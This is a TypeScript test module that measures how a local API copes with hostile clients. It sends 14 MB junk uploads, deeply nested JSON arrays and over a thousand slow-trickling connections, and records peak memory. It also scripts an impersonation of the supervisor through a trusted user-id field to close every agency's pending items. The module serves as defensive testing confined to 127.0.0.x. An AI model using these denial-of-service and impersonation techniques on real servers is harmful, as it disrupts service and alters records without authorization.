import fs from 'node:fs';
import http from 'node:http';
import net from 'node:net';
import { lookUpsDuring, percentile, send, type Request } from './server-client';

/**
 * What hostile or unlucky clients do to everyone else: look-ups of another user timed while
 * huge, nested or slow bodies arrive, the server's peak memory under forty large bodies, and
 * what the API's trust in the user id a request carries lets any client do. Every loop here is
 * bounded in time and count and talks to 127.0.0.x only.
 */

/** agente2's pending list: a look-up of ordinary size. */
const LOOKUP = '/api/VOBL/ObtenerVencimientoPendientes?idAgencia=2&idUsuario=2&idTipoObligacion=';
const SAVE = '/api/VOBL/GuardarComprobante';

const delay = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

export interface AttackRow {
  case: string;
  'look-ups': number;
  failed: number;
  'p50 ms': string;
  'p99 ms': string;
  'max ms': string;
  meanwhile: string;
}

function row(name: string, l: Awaited<ReturnType<typeof lookUpsDuring>>, meanwhile: string): AttackRow {
  return {
    case: name,
    'look-ups': l.count,
    failed: l.failures,
    'p50 ms': l.p50.toFixed(2),
    'p99 ms': l.p99.toFixed(2),
    'max ms': l.max.toFixed(1),
    meanwhile,
  };
}

/** Counts of the statuses seen, as "413 x10". */
function statuses(list: number[]): string {
  const counts = new Map<number, number>();
  for (const s of list) counts.set(s, (counts.get(s) ?? 0) + 1);
  return [...counts].map(([s, n]) => `${s === 0 ? 'reset' : s} x${n}`).join(', ');
}

/** Sends rounds of `concurrency` bodies at once for about `ms`; gives every status and the slowest. */
async function rounds(port: number, ms: number, concurrency: number, make: () => Request | null) {
  const seen: number[] = [];
  const times: number[] = [];
  const end = performance.now() + ms;
  while (performance.now() < end) {
    const batch = Array.from({ length: concurrency }, make).filter((r): r is Request => r !== null);
    if (batch.length === 0) break;
    await Promise.all(
      batch.map(async (r) => {
        const t0 = performance.now();
        seen.push(await send(false, port, r));
        times.push(performance.now() - t0);
      }),
    );
  }
  times.sort((a, b) => a - b);
  return { seen, p50: percentile(times, 50) };
}

/**
 * Slow clients: each sends its headers, announces a body and then trickles it a byte every
 * two seconds. Gives how many the server still holds after a second, while look-ups run.
 */
async function slowClients(port: number, count: number, addresses: number, holdMs: number) {
  const sockets: net.Socket[] = [];
  for (let i = 0; i < count; i++) {
    const socket = net.connect({ host: '127.0.0.1', port, localAddress: `127.0.1.${1 + (i % addresses)}` });
    socket.on('error', () => {});
    socket.on('connect', () =>
      socket.write(`POST ${SAVE} HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\nContent-Length: 100000\r\n\r\n{`),
    );
    sockets.push(socket);
  }
  const trickle = setInterval(() => {
    for (const s of sockets) if (!s.destroyed) s.write('1');
  }, 2000);
  const held = delay(1000).then(() => sockets.filter((s) => !s.destroyed).length);
  const lookUps = await lookUpsDuring(port, LOOKUP, delay(holdMs));
  clearInterval(trickle);
  const stillHeld = await held;
  for (const s of sockets) s.destroy();
  return { lookUps, held: stillHeld };
}

/** Peak resident memory of a process since the last reset, in MB (Linux only). */
export function memoryPeak(pid: number, reset = false): number | null {
  try {
    if (reset) fs.writeFileSync(`/proc/${pid}/clear_refs`, '5');
    const status = fs.readFileSync(`/proc/${pid}/status`, 'utf8');
    const kb = Number(/VmHWM:\s+(\d+)/.exec(status)?.[1]);
    return Number.isFinite(kb) ? kb / 1024 : null;
  } catch {
    return null;
  }
}

/** A body over any limit: junk Base64 inside an otherwise valid upload, 14 MB in all. */
const hugeBody = () => Buffer.from(`{"idUsuario":1,"idVOBL":"1","Base64Imagen":"${'A'.repeat(14 * 1024 * 1024)}"}`);

export interface AttackInput {
  port: number;
  /** Pending due items of agente (user 1) that the upload cases may use up. */
  pending: string[];
  /** The app's photo upload body for a due item. */
  photoBody: (idVOBL: string) => Buffer;
  /** The upload body of the largest photo the app can send. */
  largestBody: (idVOBL: string) => Buffer;
}

export async function attacks(input: AttackInput) {
  const { port, pending } = input;
  const rows: AttackRow[] = [];
  const take = () => pending.shift() ?? null;

  rows.push(row('idle', await lookUpsDuring(port, LOOKUP, delay(3000)), '-'));

  const huge = hugeBody();
  const hugeUploads = rounds(port, 3000, 10, () => ({ path: SAVE, method: 'POST', body: huge }));
  rows.push(row('10 concurrent 14 MB uploads', await lookUpsDuring(port, LOOKUP, hugeUploads), statuses((await hugeUploads).seen)));

  for (const [name, body] of [
    ['10 concurrent app photo uploads (1.1 MB)', input.photoBody],
    ['10 concurrent largest-photo uploads (4.1 MB)', input.largestBody],
  ] as const) {
    const uploads = rounds(port, 3000, 10, () => {
      const id = take();
      return id === null ? null : { path: SAVE, method: 'POST', body: body(id) };
    });
    const l = await lookUpsDuring(port, LOOKUP, uploads);
    const u = await uploads;
    rows.push(row(name, l, `${statuses(u.seen)}; upload p50 ${u.p50.toFixed(0)} ms`));
  }

  for (const mb of [13, 5.9]) {
    const depth = Math.floor((mb * 1e6) / 2);
    const nested = Buffer.from(`{"idUsuario":1,"x":${'['.repeat(depth)}${']'.repeat(depth)}}`);
    const t0 = performance.now();
    const one = send(false, port, { path: SAVE, method: 'POST', body: nested }).then((s) => [s, performance.now() - t0]);
    const l = await lookUpsDuring(port, LOOKUP, Promise.all([one, delay(1500)]));
    const [status, ms] = await one;
    rows.push(row(`one ${mb} MB body of nested arrays`, l, `${statuses([status])} after ${ms.toFixed(0)} ms`));
  }

  for (const [count, addresses] of [
    [1100, 1],
    [1100, 22],
  ]) {
    const s = await slowClients(port, count, addresses, 4000);
    rows.push(row(`${count} slow bodies from ${addresses} address(es)`, s.lookUps, `${s.held} of ${count} still connected after 1 s (client side)`));
  }

  return rows;
}

/** The server's peak memory while forty bodies arrive at once; best on a server just started. */
export async function memoryCases(
  port: number,
  serverPid: number,
  pending: string[],
  bodies: Pick<AttackInput, 'photoBody' | 'largestBody'>,
) {
  const huge = hugeBody();
  // One upload first, so that the upload workers' own start is not counted.
  await send(false, port, { path: SAVE, method: 'POST', body: bodies.photoBody(pending.shift() ?? '1') });
  const memory: { case: string; 'peak MB': string; 'before MB': string; replies: string }[] = [];
  for (const [name, make] of [
    ['40 concurrent 14 MB bodies', () => huge],
    ['40 concurrent app photo uploads (1.1 MB)', () => bodies.photoBody(pending.shift() ?? '1')],
    ['40 concurrent largest-photo uploads (4.1 MB)', () => bodies.largestBody(pending.shift() ?? '1')],
  ] as const) {
    const before = memoryPeak(serverPid, true);
    const seen = await Promise.all(Array.from({ length: 40 }, () => send(false, port, { path: SAVE, method: 'POST', body: make() })));
    const peak = memoryPeak(serverPid);
    memory.push({ case: name, 'peak MB': peak?.toFixed(0) ?? 'n/a', 'before MB': before?.toFixed(0) ?? 'n/a', replies: statuses(seen) });
  }
  return memory;
}

/**
 * What the API's trust in `idUsuario` lets any client on the network do: name the supervisor
 * (user 3), list every agency's pending due items and close each with a tiny photo.
 */
export async function trustExposure(port: number, tinyBody: (idVOBL: string, idUsuario: number) => Buffer) {
  const agent = new http.Agent({ keepAlive: true, maxSockets: 8 });
  const t0 = performance.now();
  const list = await new Promise<{ idVOBL: string }[]>((resolve, reject) => {
    http
      .get(
        { host: '127.0.0.1', port, agent, path: '/api/VOBL/ObtenerVencimientoPendientes?idAgencia=&idUsuario=3&idTipoObligacion=' },
        (res) => {
          let text = '';
          res.on('data', (c) => (text += c));
          res.on('end', () => resolve(JSON.parse(JSON.parse(text) as string) as { idVOBL: string }[]));
        },
      )
      .on('error', reject);
  });
  const listedMs = performance.now() - t0;
  let next = 0;
  let closed = 0;
  await Promise.all(
    Array.from({ length: 8 }, async () => {
      for (let i = next++; i < list.length; i = next++) {
        if ((await send(agent, port, { path: SAVE, method: 'POST', body: tinyBody(list[i].idVOBL, 3) })) === 200) closed++;
      }
    }),
  );
  agent.destroy();
  return { pending: list.length, closed, listedMs, totalMs: performance.now() - t0 };
}
